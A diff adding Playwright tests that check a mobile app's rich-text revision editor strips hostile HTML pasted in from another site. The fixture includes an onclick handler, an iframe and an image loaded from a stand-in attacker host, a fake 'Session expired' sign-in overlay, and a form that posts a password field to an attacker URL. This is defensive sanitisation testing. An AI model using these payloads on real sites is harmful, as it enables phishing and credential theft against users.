@@ -6,6 +6,8 @@ import { describe, test } from 'node:test';
 import type { Download, Page } from 'playwright-core';
 import sharp from 'sharp';
 
+import { editorPage } from '../src/components/RichEditor/editorPage';
+
 import {
   button,
   type Customer,
@@ -236,5 +238,143 @@ describe('frames inside the app', () => {
     await view.getByTestId('webview-loading').waitFor({ state: 'detached' });
     assert.equal(await view.locator('iframe').count(), 0);
     assert.deepEqual(phone.errors, []);
+  });
+});
+
+const PASTED = [
+  '<meta charset="utf-8"><p>Make it <b style="color:red" onclick="alert(1)">brighter</b></p>',
+  '<iframe src="https://attacker.example.test/frame" width="300" height="200"></iframe>',
+  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">Session expired, sign in</div>',
+  '<form action="https://attacker.example.test/steal"><input name="password"></form>',
+  '<img src="https://attacker.example.test/pixel.png" onerror="window.__events.push(1)">',
+].join('');
+
+/**
+ * Copies `html` (and its text) on a page of another site and pastes it into
+ * `page` with the keyboard, as a customer would.
+ */
+async function pasteHtml(page: Page, html: string): Promise<void> {
+  const site = await otherOrigin('<!doctype html><p>Copy me</p>');
+  const other = await phone.context.newPage();
+  try {
+    await phone.context.grantPermissions(['clipboard-read', 'clipboard-write'], {
+      origin: new URL(site.url).origin,
+    });
+    await other.goto(site.url);
+    await other.bringToFront();
+    await other.evaluate(async (html) => {
+      const text = new DOMParser().parseFromString(html, 'text/html').body.textContent ?? '';
+      await navigator.clipboard.write([
+        new ClipboardItem({
+          'text/html': new Blob([html], { type: 'text/html' }),
+          'text/plain': new Blob([text], { type: 'text/plain' }),
+        }),
+      ]);
+    }, html);
+  } finally {
+    await other.close();
+    await site.close();
+  }
+  await page.bringToFront();
+  await page.keyboard.press('Control+V');
+}
+
+describe('pasting into the revision editor', () => {
+  test('a frame, an overlay, a form and a picture pasted in stay out: only bold text reaches the service', async () => {
+    const { page, context } = phone;
+    const reached: string[] = [];
+    await context.route('https://attacker.example.test/**', (route) => {
+      reached.push(route.request().url());
+      return route.fulfill({ status: 200, contentType: 'text/html', body: 'gotcha' });
+    });
+    await openApp(page);
+    const customer = await newCustomer();
+    const id = await submitTask(customer);
+    await dev(`tasks/${id}/review`, {});
+    await signIn(page, customer);
+    await navigate(page, 'push', 'home__detail_photo', { item: { id, status: 'review' } });
+    await button(page, 'Need Revision').click();
+    const sheet = page.getByTestId('revision-dialog');
+    await sheet.getByRole('textbox', { name: 'Revision' }).click();
+    await pasteHtml(page, PASTED);
+    await sheet.getByText('Session expired, sign in').waitFor();
+
+    const editor = page.getByTestId('rich-editor');
+    assert.deepEqual(
+      await editor.evaluate((el) =>
+        Array.from(el.querySelectorAll('*'))
+          .filter((e) => e.attributes.length > 0)
+          .map((e) => e.tagName),
+      ),
+      [],
+    );
+    assert.equal(await page.locator('iframe, form, img[onerror]').count(), 0);
+    page.once('dialog', (dialog) => void dialog.accept());
+    await sheet.getByRole('button', { name: 'SUBMIT' }).click();
+    await sheet.waitFor({ state: 'detached' });
+    await scene(page, 'home__detail_photo')
+      .getByRole('button', { name: 'Done in 23 Hours' })
+      .waitFor();
+    const task = (await api(customer, 'GET', `frame_tasks/${id}`)) as { revision_message: string };
+    // Only the toolbar's bare tags (Chromium may nest the pasted paragraphs in the empty one).
+    const tags = task.revision_message.match(/<[^>]*>/g) ?? [];
+    assert.deepEqual(
+      tags.filter((tag) => !/^<\/?(div|b|i|u|ul|ol|li|h1|br)>$/.test(tag)),
+      [],
+    );
+    assert.match(
+      task.revision_message,
+      /Make it <b>brighter<\/b><\/div><div>Session expired, sign in</,
+    );
+    assert.deepEqual(reached, []);
+    assert.deepEqual(await page.evaluate(() => window.__events), []);
+    assert.deepEqual(phone.errors, []);
+  });
+
+  test('the phone editor page takes nothing pasted in itself: it hands it to the app, which inserts the filtered markup', async () => {
+    const { page, context } = phone;
+    const reached: string[] = [];
+    await context.route('https://attacker.example.test/**', (route) => {
+      reached.push(route.request().url());
+      return route.fulfill({ status: 200, contentType: 'text/html', body: 'gotcha' });
+    });
+    // The page as the phone's web view holds it, with the bridge it posts to.
+    const address = 'http://127.0.0.1/editor-page';
+    await page.route(address, (route) =>
+      route.fulfill({ status: 200, contentType: 'text/html', body: editorPage('') }),
+    );
+    await page.addInitScript(() => {
+      const posted: unknown[] = [];
+      Object.assign(window, {
+        __posted: posted,
+        ReactNativeWebView: { postMessage: (m: string) => posted.push(JSON.parse(m)) },
+      });
+    });
+    await page.goto(address);
+    await page.locator('#ed').click();
+    await pasteHtml(page, PASTED);
+    await page.waitForFunction(() =>
+      (window as unknown as { __posted: { type: string }[] }).__posted.some(
+        (m) => m.type === 'paste',
+      ),
+    );
+    const handed = await page.evaluate(
+      () =>
+        (window as unknown as { __posted: { type: string; html: string }[] }).__posted.find(
+          (m) => m.type === 'paste',
+        )?.html ?? '',
+    );
+    assert.match(handed, /<iframe/);
+    assert.equal(await page.locator('#ed iframe, #ed form, #ed img').count(), 0);
+    // The app answers with the filtered markup (RichEditor.native.test.tsx: what it answers).
+    await page.evaluate(() =>
+      (window as unknown as { __insert: (m: string) => void }).__insert(
+        '<div>Make it <b>brighter</b></div>',
+      ),
+    );
+    const ed = page.locator('#ed');
+    assert.equal(await ed.locator('b').textContent(), 'brighter');
+    assert.equal(await ed.locator('[style], iframe, form, img').count(), 0);
+    assert.deepEqual(reached, []);
   });
 });
